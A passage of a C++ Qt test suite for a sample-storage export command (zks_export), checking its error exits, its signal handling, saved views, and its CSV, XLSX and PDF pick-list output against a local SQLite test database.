        QTest::newRow("a workbook to standard output")
            << pair + QStringList{QStringLiteral("--xlsx"), QStringLiteral("-")} << false << 64
            << QStringLiteral("--xlsx -");
        QTest::newRow("an XLSX list to standard output")
            << pair + QStringList{QStringLiteral("--cell"), QStringLiteral("血清"), QStringLiteral("--samples"),
                                  QStringLiteral("-.xlsx")}
            << false << 64 << QStringLiteral("--samples -.xlsx");
    }

    void failuresSayWhatAndExitWithTheirStatus()
    {
        QFETCH(QStringList, arguments);
        QFETCH(bool, brokenRoot);
        QFETCH(int, status);
        QFETCH(QString, says);
        // Kept and put back right after the run, before the first check, so that a failing check
        // cannot leave the following tests on the broken root.
        const QByteArray root = qgetenv("ZKS_ROOT");
        if (brokenRoot)
            qputenv("ZKS_ROOT", QFile::encodeName(m_out->filePath(QStringLiteral("nowhere"))));
        const Ran ran = zksExport(arguments);
        qputenv("ZKS_ROOT", root);
        QCOMPARE(ran.status, status);
        // Counts the lines that carry the program's name, so that notes of libraries on standard
        // error do not matter. For status 64 the unfiltered lines are compared as well, and there
        // nothing else may stand.
        const QStringList lines = ran.errors.split(u'\n', Qt::SkipEmptyParts).filter(QStringLiteral("zks_export:"));
        QCOMPARE(lines.size(), 1);
        // A wrong command line is refused before any work: the one line is all that is said.
        if (status == 64)
            QCOMPARE(ran.errors.split(u'\n', Qt::SkipEmptyParts), lines);
        QVERIFY2(lines.first().contains(says), qPrintable(lines.first()));
    }

    // SIGINT and SIGTERM stop a run that counts: the statement under way is cancelled, the command
    // exits at once with 128 plus the signal's number, writes no file and leaves this computer's
    // rows of temp_11004 alone.
    void aSignalStopsTheRunAndWritesNoFile_data()
    {
        QTest::addColumn<int>("signalNumber");
        QTest::newRow("SIGINT") << SIGINT;
        QTest::newRow("SIGTERM") << SIGTERM;
    }
    // Makes counting slow by putting a view in place of the table, starts the command, signals it
    // while it counts and checks exit status, message, files and stored rows. The shared database
    // is changed for this, so the order of set-up and clean-up matters.
    void aSignalStopsTheRunAndWritesNoFile()
    {
        QFETCH(int, signalNumber);
        const QString csv = m_out->filePath(QStringLiteral("stopped.csv"));
        // The test runs once per signal, and a file left by an earlier run would make the check
        // for no file fail.
        QFile::remove(csv);
        // Every row of sample_info now costs a long wait: a count of the whole stock would run for
        // minutes, reading the catalogue's first row stays quick.
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("slow"));
        db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
        QVERIFY(db.open());
        // Declared before the first change, so that a check that fails and returns early still
        // gets the table back. The view has to go first, as the table needs its name. The query q
        // is declared later and is therefore already destroyed when this runs.
        const auto restore = qScopeGuard([&db] {
            QSqlQuery(db).exec(QStringLiteral("drop view if exists sample_info"));
            QSqlQuery(db).exec(QStringLiteral("alter table sample_kept rename to sample_info"));
            db.close();
        });
        QSqlQuery q(db);
        QVERIFY(q.exec(QStringLiteral("alter table sample_info rename to sample_kept")));
        // For each row a recursive query counts to a million. The term 0 * num_state adds nothing
        // to the limit but ties the subquery to the row, so that SQLite cannot work it out once
        // and reuse the result. The count is above 0 in each case, so the view still shows all
        // rows.
        QVERIFY(q.exec(QStringLiteral("create view sample_info as select * from sample_kept where (with recursive "
                                      "n(i) as (select 1 union all select i + 1 from n where i < 1000000 + "
                                      "0 * sample_kept.num_state) select count(*) from n) > 0")));
        // The host's rows are replaced by a single marker row. If the stopped run had cleared or
        // rewritten this host's rows, the marker would be gone at the end.
        QVERIFY(q.exec(QStringLiteral("delete from temp_11004 where chr_hostname = '%1'").arg(Host)));
        QVERIFY(q.exec(QStringLiteral("insert into temp_11004 (chr_hostname, num_groupid, num_sid, chr_group, "
                                      "chr_name, num_storagenum, num_rate) values ('%1', 1, 1, 'kept', 'x', 7, 0.5)")
                           .arg(Host)));

        QProcess process;
        process.start(qEnvironmentVariable("ZKS_BIN_DIR") + QStringLiteral("/zks_export"),
                      {QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--csv"), csv});
        QVERIFY(process.waitForStarted());
        // Gives the command time to get as far as the count. The state check after it shows that
        // the slow view really holds it; a command that had already finished would prove nothing
        // about signals.
        QThread::msleep(1500);
        QCOMPARE(process.state(), QProcess::Running);
        QElapsedTimer sinceSignal;
        sinceSignal.start();
        // Called directly because the signal is a parameter: QProcess itself offers SIGTERM and
        // SIGKILL, but not SIGINT. A result of 0 means the signal was sent.
        QCOMPARE(::kill(static_cast<pid_t>(process.processId()), signalNumber), 0);
        QVERIFY2(process.waitForFinished(30000), "the command did not end after the signal");
        qInfo("answered the signal after %lld ms", static_cast<long long>(sinceSignal.elapsed()));
        // A normal exit shows that the command handled the signal and ended by itself; a process
        // killed by the signal would be reported as a crash.
        QCOMPARE(process.exitStatus(), QProcess::NormalExit);
        // SIGINT is 2 and gives 130, SIGTERM is 15 and gives 143.
        QCOMPARE(process.exitCode(), 128 + signalNumber);
        const QString errors = QString::fromLocal8Bit(process.readAllStandardError());
        QVERIFY2(errors.contains(QStringLiteral("stopped by signal %1").arg(signalNumber)), qPrintable(errors));
        QVERIFY(!QFile::exists(csv));
        // Hidden files are listed as well, so that a temporary file under the target's name would
        // be found too.
        QVERIFY(QDir(m_out->path()).entryList({QStringLiteral("stopped*")}, QDir::Files | QDir::Hidden).isEmpty());
        QVERIFY(q.exec(QStringLiteral("select chr_group from temp_11004 where chr_hostname = '%1'").arg(Host)));
        QStringList rows;
        while (q.next())
            rows << q.value(0).toString();
        QCOMPARE(rows, QStringList{QStringLiteral("kept")});
        QVERIFY(q.exec(QStringLiteral("delete from temp_11004 where chr_hostname = '%1'").arg(Host)));
    }

    // A signal while a sample list is being read ends it before its next page: exit 128 plus the
    // signal's number, neither the list nor its temporary file left. Each row's barcode costs a wait
    // here, which the counting never reads, so the list is read page by page for seconds.
    void aSignalStopsASampleListBetweenItsPages()
    {
        // The root has to be large enough for more than 2000 samples to match; this is checked
        // below, before the command is started.
        test::TestRoot big(test::optionsFor(DbDriver::Sqlite, nullptr, 8000));
        QVERIFY2(big.isValid(), qPrintable(big.error()));
        // The command started below takes its root from ZKS_ROOT. The guard returns the variable
        // to the shared root on every way out, including a failed check.
        const auto backToTheSharedRoot =
            qScopeGuard([this] { qputenv("ZKS_ROOT", QFile::encodeName(m_root->path())); });
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("slowremarks"));
            db.setDatabaseName(big.file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            // The names come from the table itself, in its own order, so that the view has the
            // same columns as the table and differs in how the barcode is worked out.
            QVERIFY(q.exec(QStringLiteral("select name from pragma_table_info('sample_info') order by cid")));
            QStringList columns;
            while (q.next())
                columns << q.value(0).toString();
            QVERIFY(columns.contains(QStringLiteral("chr_barcode")));
            // The pattern is anchored to replace this one column name and no longer name that
            // contains it. The condition counts to 5000 for each row and is met each time, so the
            // barcode keeps its value and just takes longer. The term with num_id ties the wait to
            // the row, as a result that could be reused would cost nothing.
            columns.replaceInStrings(QRegularExpression(QStringLiteral("^chr_barcode$")),
                                     QStringLiteral("case when (with recursive n(i) as (select 1 union all select i "
                                                    "+ 1 from n where i < 5000 + 0 * num_id) select count(*) from "
                                                    "n) > 0 then chr_barcode end as chr_barcode"));
            QVERIFY(q.exec(QStringLiteral("alter table sample_info rename to sample_kept")));
            QVERIFY(q.exec(QStringLiteral("create view sample_info as select %1 from sample_kept")
                               .arg(columns.join(QStringLiteral(", ")))));
            QVERIFY(q.exec(QStringLiteral("select count(*) from sample_kept where chr_sex = '男' and num_state in "
                                          "(2, 11) and num_deleted <> 1")));
            QVERIFY(q.next());
            // Counted with the conditions of the cell the command asks for: men, in stock, not
            // deleted.
            QVERIFY2(q.value(0).toInt() > 2000, "the list must take several pages");
            db.close();
        }
        QSqlDatabase::removeDatabase(QStringLiteral("slowremarks"));

        // A folder of its own, so that any file in it, whatever its name, belongs to the list
        // being written.
        const QTemporaryDir out;
        const QString csv = out.filePath(QStringLiteral("men.csv"));
        QProcess process;
        process.start(qEnvironmentVariable("ZKS_BIN_DIR") + QStringLiteral("/zks_export"),
                      {QStringLiteral("--pair"), QStringLiteral("性别,样品类型"), QStringLiteral("--cell"),
                       QStringLiteral("男"), QStringLiteral("--samples"), csv});
        QVERIFY(process.waitForStarted());
        // The list's temporary file shows that the counting is through and the reading has begun.
        const auto anyFile = [&out] { return !QDir(out.path()).entryList(QDir::Files | QDir::Hidden).isEmpty(); };
        // Also ends when the process does, so that an early failure does not cost the full minute;
        // the next check then tells the two cases apart.
        QTRY_VERIFY_WITH_TIMEOUT(anyFile() || process.state() != QProcess::Running, 60000);
        QCOMPARE(process.state(), QProcess::Running);
        QCOMPARE(::kill(static_cast<pid_t>(process.processId()), SIGINT), 0);
        QVERIFY2(process.waitForFinished(30000), "the command did not end after the signal");
        QCOMPARE(process.exitStatus(), QProcess::NormalExit);
        const QString errors = QString::fromLocal8Bit(process.readAllStandardError());
        QCOMPARE(process.exitCode(), 128 + SIGINT);
        QVERIFY2(errors.contains(QStringLiteral("stopped by signal %1").arg(SIGINT)), qPrintable(errors));
        // Being stopped must not be reported as a failure to write the file.
        QVERIFY2(!errors.contains(QStringLiteral("cannot be written")), qPrintable(errors));
        QCOMPARE(QDir(out.path()).entryList(QDir::Files | QDir::Hidden), QStringList());
    }

    // One value is given twice and in an order of its own. The test collects the distinct groups
    // and sorts them, so it checks which groups are there and not their order.
    void onlyTheChosenValuesAreCounted()
    {
        const QString csv = m_out->filePath(QStringLiteral("chosen.csv"));
        const Ran ran =
            zksExport({QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--values"),
                       QStringLiteral("血浆,血清,血浆"), QStringLiteral("--csv"), csv});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        QFile file(csv);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QStringList groups;
        for (const QStringList& r : parseCsv(QString::fromUtf8(file.readAll().mid(3))).mid(1))
            if (!groups.contains(r.at(0)))
                groups << r.at(0);
        groups.sort();
        QCOMPARE(groups, (QStringList{QStringLiteral("血浆"), QStringLiteral("血清")}));
    }

    // A view saved from the command line is listed and run by name: its CSV holds the counts of a GROUP BY
    // with the same conditions written here, largest first, without zero cells.
    void aSavedViewRunsWithItsFilters()
    {
        // Spaces, full-width commas and Chinese characters in the name, which has to come back
        // unchanged from the list and find the view again.
        const QString name = QStringLiteral("DNA 与 RNA，冰箱 2，2024");
        // No output file is asked for: this run sets the conditions and saves them under the name.
        Ran ran = zksExport(
            {QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--values"),
             QStringLiteral("DNA,RNA"), QStringLiteral("--filter"), QStringLiteral("num_freezer=-80℃冰箱 2号"),
             QStringLiteral("--date"), QStringLiteral("登记日期=2024-01-01..2024-12-31"), QStringLiteral("--order"),
             QStringLiteral("count"), QStringLiteral("--hide-zero"), QStringLiteral("--save-view"), name});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        QProcess list;
        // Started directly because the list goes to standard output, which zksExport() does not
        // return.
        list.start(qEnvironmentVariable("ZKS_BIN_DIR") + QStringLiteral("/zks_export"),
                   {QStringLiteral("--list-views")});
        QVERIFY(list.waitForFinished(60000));
        QVERIFY(QString::fromLocal8Bit(list.readAllStandardOutput()).split(u'\n').contains(name));

        const QString csv = m_out->filePath(QStringLiteral("view.csv"));
        // Gives the name of the view and the target alone, so the pair, values, filters and order
        // can come from nowhere but the saved view.
        ran = zksExport({QStringLiteral("--view"), name, QStringLiteral("--csv"), csv});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        QFile file(csv);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QMap<QString, qint64> written;
        QStringList groups;
        QList<qint64> groupTotals;
        for (const QStringList& r : parseCsv(QString::fromUtf8(file.readAll().mid(3))).mid(1)) {
            QVERIFY2(r.at(2).toLongLong() > 0, qPrintable(r.join(u',')));
            written.insert(r.at(0) + u'/' + r.at(1), r.at(2).toLongLong());
            if (!groups.contains(r.at(0))) {
                groups << r.at(0);
                // Stored once per group, in the order in which the groups first appear in the
                // file, for the check of the order below.
                groupTotals << r.at(3).toLongLong();
            }
        }
        QCOMPARE(groups.size(), 2);
        // Reading backwards, the totals must not fall, which means largest first from the front.
        // Equal totals are allowed: 9, 5, 5 passes.
        QVERIFY(std::is_sorted(groupTotals.crbegin(), groupTotals.crend()));

        const QString connection = QStringLiteral("view-check");
        QMap<QString, qint64> expected;
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), connection);
            db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            // The option's last day counts in full, so the query's upper limit is the day after,
            // exclusive: a sample registered on 31 December at 15:00 belongs to it. The inner
            // joins and the grouping give no pair with a count of 0, which matches the hidden zero
            // cells.
            QVERIFY(q.exec(QStringLiteral(
                "select t.chr_typename, c.chr_containername, count(*) from sample_info s join sample_type t on "
                "s.num_sampletype = t.num_typeid join container_type c on s.num_container = c.num_containerid "
                "where s.num_state in (2, 11) and s.num_deleted <> 1 and s.num_freezer = 2 and t.chr_typename in "
                "('DNA', 'RNA') and s.dat_registerdate >= '2024-01-01' and s.dat_registerdate < '2025-01-01' "
                "group by t.chr_typename, c.chr_containername")));
            while (q.next())
                expected.insert(q.value(0).toString() + u'/' + q.value(1).toString(), q.value(2).toLongLong());
        }
        QSqlDatabase::removeDatabase(connection);
        QVERIFY(!expected.isEmpty());
        // Compares the maps as a whole, so a pair too many fails as well as one missing or a wrong
        // count.
        QCOMPARE(written, expected);
    }

    // A view of a period pair and the registered samples keeps both: its CSV has every month from the first to the
    // last, zero months too, each with the samples registered in it that are not deleted, whatever their state, and
    // the running total of each value.
    void aGrainedViewKeepsItsPeriodsAndMeasure()
    {
        const QString name = QStringLiteral("每月登记");
        Ran ran =
            zksExport({QStringLiteral("--pair"), QStringLiteral("登记日期@month,性别"), QStringLiteral("--measure"),
                       QStringLiteral("registered"), QStringLiteral("--save-view"), name});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        const QString csv = m_out->filePath(QStringLiteral("grained-view.csv"));
        ran = zksExport({QStringLiteral("--view"), name, QStringLiteral("--csv"), csv});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        QFile file(csv);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QList<QStringList> rows = parseCsv(QString::fromUtf8(file.readAll().mid(3)));
        QVERIFY(rows.size() > 1);
        QCOMPARE(rows.first().size(), 7); // the running total last
        QStringList months;
        QMap<QString, qint64> totals;
        QMap<QString, qint64> running;
        for (const QStringList& r : rows.mid(1)) {
            if (!months.contains(r.at(0)))
                months << r.at(0);
            totals.insert(r.at(0), r.at(3).toLongLong());
            running[r.at(1)] += r.at(2).toLongLong();
            QCOMPARE(r.at(6).toLongLong(), running.value(r.at(1)));
        }

        const QString connection = QStringLiteral("grained-view");
        QMap<QString, qint64> expected;
        qint64 inStock = 0;
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), connection);
            db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            QVERIFY(q.exec(QStringLiteral("select strftime('%Y-%m', dat_registerdate), count(*) from sample_info "
                                          "where num_deleted <> 1 group by 1")));
            while (q.next())
                expected.insert(q.value(0).toString(), q.value(1).toLongLong());
            QVERIFY(q.exec(
                QStringLiteral("select count(*) from sample_info where num_state in (2, 11) and num_deleted <> 1")));
            QVERIFY(q.next());
            inStock = q.value(0).toLongLong();
        }
        QSqlDatabase::removeDatabase(connection);
        // Every month between the first and the last, in order, those without a sample as zero.
        QStringList between;
        for (QDate m = QDate::fromString(expected.firstKey() + QStringLiteral("-01"), Qt::ISODate);
             m.toString(QStringLiteral("yyyy-MM")) <= expected.lastKey(); m = m.addMonths(1))
            between << m.toString(QStringLiteral("yyyy-MM"));
        QCOMPARE(months, between);
        for (const QString& month : between)
            QCOMPARE(totals.value(month), expected.value(month));
        qint64 registered = 0;
        for (const qint64 n : totals)
            registered += n;
        QVERIFY2(registered > inStock, "the demo holds samples that are registered and no longer in stock");
    }

    // With a band first, the report's groups stand in the bands' order (not their texts': "------" and "≥65" sort
    // elsewhere), each group line with the running total of the groups up to it.
    void theReportRunsThroughTheBandsInOrder()
    {
        if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
            ZKS_SKIP_OR_FAIL("poppler-utils are not installed");
        const QString pdf = m_out->filePath(QStringLiteral("bands.pdf"));
        const Ran ran =
            zksExport({QStringLiteral("--pair"), QStringLiteral("年龄@18/40/65,性别"), QStringLiteral("--pdf"), pdf});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));

        const QString connection = QStringLiteral("pdf-bands");
        QList<std::pair<QString, qint64>> expected;
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), connection);
            db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            QVERIFY(q.exec(QStringLiteral(
                "select case when num_age is null then 5 when num_age < 18 then 1 when num_age < 40 then 2 "
                "when num_age < 65 then 3 else 4 end as band, count(*) from sample_info "
                "where num_state in (2, 11) and num_deleted <> 1 group by band order by band")));
            const QStringList labels{QString(),
                                     QStringLiteral("<18"),
                                     QStringLiteral("18–39"),
                                     QStringLiteral("40–64"),
                                     QStringLiteral("≥65"),
                                     Blank};
            while (q.next())
                expected.append({labels.at(q.value(0).toInt()), q.value(1).toLongLong()});
        }
        QSqlDatabase::removeDatabase(connection);
        QVERIFY(expected.size() >= 4);

        // In the page's layout, each group line reads as one line of text.
        const QString text = QString::fromUtf8(
            output(QStringLiteral("pdftotext"), {QStringLiteral("-layout"), pdf, QStringLiteral("-")}));
        qsizetype at = 0;
        for (const auto& [label, count] : expected) {
            const qsizetype found = text.indexOf(label, at);
            QVERIFY2(found >= 0, qPrintable(label));
            at = found + label.size();
        }
        QList<qint64> shown;
        static const QRegularExpression line(QStringLiteral("累计：\\s*(\\d+)"));
        for (const QRegularExpressionMatch& m : line.globalMatch(text))
            shown << m.captured(1).toLongLong();
        QList<qint64> running;
        qint64 sum = 0;
        for (const auto& [label, count] : expected)
            running << (sum += count);
        QCOMPARE(shown, running);
    }

    void theSamplesOfACellAreListed_data()
    {
        QTest::addColumn<QString>("pair");
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QString>("condition");
        QTest::addColumn<QString>("suffix");
        QTest::addColumn<QStringList>("options");
        QTest::newRow("coded cell as CSV")
            << QStringLiteral("样品类型,容器") << QStringLiteral("血清,冻存管 2ml")
            << QStringLiteral("num_sampletype = 1 and num_container = 1") << QStringLiteral("csv") << QStringList();
        QTest::newRow("whole group as XLSX")
            << QStringLiteral("样品类型,容器") << QStringLiteral("血清") << QStringLiteral("num_sampletype = 1")
            << QStringLiteral("xlsx") << QStringList();
        QTest::newRow("filtered cell as XLSX")
            << QStringLiteral("样品类型,容器") << QStringLiteral("DNA")
            << QStringLiteral("num_sampletype = (select num_typeid from sample_type where chr_typename = 'DNA') and "
                              "num_freezer = 2 and dat_registerdate >= '2024-01-01' and dat_registerdate < "
                              "'2025-01-01'")
            << QStringLiteral("xlsx")
            << QStringList{QStringLiteral("--filter"), QStringLiteral("num_freezer=-80℃冰箱 2号"),
                           QStringLiteral("--date"), QStringLiteral("登记日期=2024-01-01..2024-12-31")};
        QTest::newRow("whole group as pick list")
            << QStringLiteral("样品类型,容器") << QStringLiteral("血清") << QStringLiteral("num_sampletype = 1")
            << QStringLiteral("pdf") << QStringList();
        QTest::newRow("a year of a date by period as CSV")
            << QStringLiteral("登记日期@year,样品类型") << QStringLiteral("2024")
            << QStringLiteral("dat_registerdate >= '2024-01-01' and dat_registerdate < '2025-01-01'")
            << QStringLiteral("csv") << QStringList();
        QTest::newRow("blank value as CSV")
            << QStringLiteral("科室,疾病") << QStringLiteral("内科,------")
            << QStringLiteral("chr_department = '内科' and (chr_disease is null or trim(chr_disease, ' ' || char(9) "
                              "|| char(13) || char(10)) = '')")
            << QStringLiteral("csv") << QStringList();
    }

    // A cell of 300 000 samples in walking order: each freezer's samples together, the freezers and within each
    // the positions in the order people read them, every sample once as the database counts them, freezer by
    // freezer; its memory that of a freezer's part, not of the list (a list held whole costs some 200 MiB more).
    void aBigCellIsListedInWalkingOrderWithFlatMemory()
    {
        test::TestRoot big(test::optionsFor(DbDriver::Sqlite, nullptr, 500));
        QVERIFY2(big.isValid(), qPrintable(big.error()));
        qputenv("ZKS_ROOT", QFile::encodeName(big.path()));
        const auto backToTheSharedRoot =
            qScopeGuard([this] { qputenv("ZKS_ROOT", QFile::encodeName(m_root->path())); });
        const QString connection = QStringLiteral("walk");
        QHash<QString, qint64> expectedByFreezer;
        QStringList expectedCodes;
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), connection);
            db.setDatabaseName(big.file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            // One statement: a freezer of every kind (named, NULL, a code its table lacks), positions whose natural
            // order is not their text order ("R2" before "R10"), one sample in 50 out of stock.
            QVERIFY(q.exec(QStringLiteral("drop index if exists idx_sample_remark")));
            QVERIFY2(q.exec(QStringLiteral(
                         "with recursive n(i) as (select 1 union all select i + 1 from n where i < 300000) "
                         "insert into sample_info (num_id, chr_code, num_state, num_deleted, num_sampletype, "
                         "num_container, num_freezer, chr_sex, chr_barcode, chr_querypos, chr_querycontainer, "
                         "num_volume) select 1000000 + i, 'W' || i, case when i % 50 = 0 then 3 else 2 end, 0, "
                         "1 + i % 3, 1, case when i % 101 = 0 then null when i % 211 = 0 then 99 else "
                         "1 + (i * 7) % 4 end, '男', 'B' || i, 'R' || (1 + (i * 13) % 12) || '-B' || "
                         "(1 + (i * 31) % 24), (1 + (i * 17) % 10) || '/' || (1 + (i * 3) % 81), 100 from n")),
                     qPrintable(q.lastError().text()));
            const QString listed = QStringLiteral(" from sample_info s where s.num_state in (2, 11) and "
                                                  "s.num_deleted <> 1 and s.chr_sex = '男'");
            QVERIFY(q.exec(QStringLiteral("select case when s.num_freezer is null then '' else coalesce("
                                          "(select f.chr_freezername from freezer_info f where f.num_freezerid = "
                                          "s.num_freezer), '未知 (' || s.num_freezer || ')') end, count(*)") +
                           listed + QStringLiteral(" group by s.num_freezer")));
            while (q.next())
                expectedByFreezer[q.value(0).toString()] += q.value(1).toLongLong();
            QVERIFY(q.exec(QStringLiteral("select s.chr_code") + listed));
            while (q.next())
                expectedCodes << q.value(0).toString();
        }
        QSqlDatabase::removeDatabase(connection);
        QVERIFY(expectedCodes.size() > 290000);

        const QTemporaryDir out;
        const QString csv = out.filePath(QStringLiteral("men.csv"));
        const QStringList pair{QStringLiteral("--pair"), QStringLiteral("性别,样品类型"), QStringLiteral("--cell")};
        const Peak small = zksExportPeak(pair + QStringList{QStringLiteral("女"), QStringLiteral("--samples"),
                                                            out.filePath(QStringLiteral("w.csv"))});
        const Peak list = zksExportPeak(pair + QStringList{QStringLiteral("男"), QStringLiteral("--samples"), csv});
        QCOMPARE(small.status, 0);
        QCOMPARE(list.status, 0);
        qInfo("%lld samples: %lld ms, peak %ld KiB (a list of a few hundred: %ld KiB)", qint64(expectedCodes.size()),
              list.ms, list.kib, small.kib);
        QVERIFY2(list.kib - small.kib < 128 * 1024, qPrintable(QStringLiteral("%1 KiB").arg(list.kib)));

        QFile file(csv);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QList<QStringList> rows = parseCsv(QString::fromUtf8(file.readAll().mid(3)));
        QVERIFY(!rows.isEmpty());
        const QStringList headings = rows.takeFirst();
        const qsizetype code = headings.indexOf(QStringLiteral("样品编号"));
        const qsizetype freezer = headings.indexOf(QStringLiteral("冰箱"));
        const qsizetype position = headings.indexOf(QStringLiteral("存储位置"));
        const qsizetype place = headings.indexOf(QStringLiteral("容器内位置"));
        QVERIFY(code >= 0 && freezer >= 0 && position >= 0 && place >= 0);
        QStringList codes;
        QHash<QString, qint64> byFreezer;
        QList<QStringList> walked;
        for (const QStringList& row : std::as_const(rows)) {
            codes << row.value(code);
            byFreezer[row.value(freezer)] += 1;
            walked << QStringList{row.value(freezer), row.value(position), row.value(place), row.value(code)};
        }
        const QString problem = walkingOrderProblem(walked);
        QVERIFY2(problem.isEmpty(), qPrintable(problem));
        QCOMPARE(byFreezer, expectedByFreezer);
        codes.sort();
        expectedCodes.sort();
        QCOMPARE(codes, expectedCodes);
    }

    // The pick list is printed in walking order under each freezer's heading, read back from its pages against the
    // test's own query of every listed sample's place; its "page X of Y" counts the pages it has.
    void thePickListWalksTheStore()
    {
        if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
            QSKIP("pdftotext is not installed");
        const QString pdf = m_out->filePath(QStringLiteral("walk.pdf"));
        const Ran ran = zksExport({QStringLiteral("--pair"), QStringLiteral("性别,样品类型"), QStringLiteral("--cell"),
                                   QStringLiteral("男"), QStringLiteral("--samples"), pdf});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        QHash<QString, QStringList> places; // code -> freezer, position, place in the box, code
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("places"));
            db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            QVERIFY(q.exec(QStringLiteral("select s.chr_code, coalesce(f.chr_freezername, ''), s.chr_querypos, "
                                          "s.chr_querycontainer from sample_info s left join freezer_info f on "
                                          "f.num_freezerid = s.num_freezer where s.num_state in (2, 11) and "
                                          "s.num_deleted <> 1 and s.chr_sex = '男'")));
            while (q.next())
                places.insert(q.value(0).toString(), {q.value(1).toString(), q.value(2).toString(),
                                                      q.value(3).toString(), q.value(0).toString()});
        }
        QSqlDatabase::removeDatabase(QStringLiteral("places"));
        QVERIFY(places.size() > 50);
        const QString text = QString::fromUtf8(
            output(QStringLiteral("pdftotext"), {QStringLiteral("-layout"), pdf, QStringLiteral("-")}));
        QList<QStringList> printed;
        QStringList headings;
        static const QRegularExpression code(QStringLiteral("^\\s*(\\S+)\\s"));
        for (const QString& line : text.split(u'\n')) {
            if (line.startsWith(QStringLiteral("冰箱：")))
                headings << line.mid(3).trimmed();
            else if (const QRegularExpressionMatch m = code.match(line); m.hasMatch() && places.contains(m.captured(1)))
                printed << places.value(m.captured(1));
        }
        QCOMPARE(printed.size(), places.size());
        const QString problem = walkingOrderProblem(printed);
        QVERIFY2(problem.isEmpty(), qPrintable(problem));
        QStringList runs;
        for (const QStringList& row : std::as_const(printed))
            if (runs.isEmpty() || runs.last() != row.first())
                runs << row.first();
        QCOMPARE(headings, runs);
        const qsizetype pages = text.count(u'\f');
        QVERIFY(pages > 1);
        QVERIFY2(text.contains(QStringLiteral("第 %1 页，共 %1 页").arg(pages)), qPrintable(text.right(200)));
    }

    // A pick list of a filtered statistic names the filters under its title and counts what it lists, as the test's
    // own query counts the cell under them.
    void aFilteredPickListNamesItsFilters()
    {
        if (QStandardPaths::findExecutable(QStringLiteral("pdftotext")).isEmpty())
            QSKIP("pdftotext is not installed");
        const QString pdf = m_out->filePath(QStringLiteral("filtered-walk.pdf"));
        const Ran ran = zksExport({QStringLiteral("--pair"), QStringLiteral("性别,样品类型"),
                                   QStringLiteral("--filter"), QStringLiteral("样品类型=血清"),
                                   QStringLiteral("--cell"), QStringLiteral("男"), QStringLiteral("--samples"), pdf});
        QVERIFY2(ran.status == 0, qPrintable(ran.errors));
        qint64 expected = 0;
        {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("filtered"));
            db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
            QVERIFY(db.open());
            QSqlQuery q(db);
            QVERIFY(q.exec(QStringLiteral("select count(*) from sample_info s join sample_type t on "
                                          "t.num_typeid = s.num_sampletype where s.num_state in (2, 11) and "
                                          "s.num_deleted <> 1 and s.chr_sex = '男' and t.chr_typename = '血清'")));
            QVERIFY(q.next());
            expected = q.value(0).toLongLong();
        }
        QSqlDatabase::removeDatabase(QStringLiteral("filtered"));
        QVERIFY(expected > 0);
        const QString text = QString::fromUtf8(
            output(QStringLiteral("pdftotext"), {QStringLiteral("-layout"), pdf, QStringLiteral("-")}));
        QVERIFY2(text.contains(QStringLiteral("共 %1 个样品（样品类型：血清）").arg(expected)),
                 qPrintable(text.left(300)));
    }

    // --samples writes the cell's in-stock samples: the codes a query written here finds, headings first. A list
    // alone is read by the cell's own condition without a run of the pair, which would have replaced this
    // computer's rows of temp_11004.
    void theSamplesOfACellAreListed()
    {
        QFETCH(QString, pair);
        QFETCH(QString, cell);
        QFETCH(QString, condition);
        QFETCH(QString, suffix);
        QFETCH(QStringList, options);
        const QString file = m_out->filePath(QStringLiteral("samples.") + suffix);
        const auto hostRows = [this](const QString& statement) {
            const QString name = QStringLiteral("host rows");
            QStringList groups;
            {
                QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), name);
                db.setDatabaseName(m_root->file(QStringLiteral("data/zksamples.db")));
                db.open();
                QSqlQuery q(db);
                q.exec(statement.contains(QLatin1String("%1")) ? statement.arg(Host) : statement);
                q.exec(QStringLiteral("select chr_group from temp_11004 where chr_hostname = '%1'").arg(Host));
                while (q.next())
                    groups << q.value(0).toString();
            }
            QSqlDatabase::removeDatabase(name);
            return groups;
        };
        hostRows(QStringLiteral("delete from temp_11004 where chr_hostname = '%1'"));
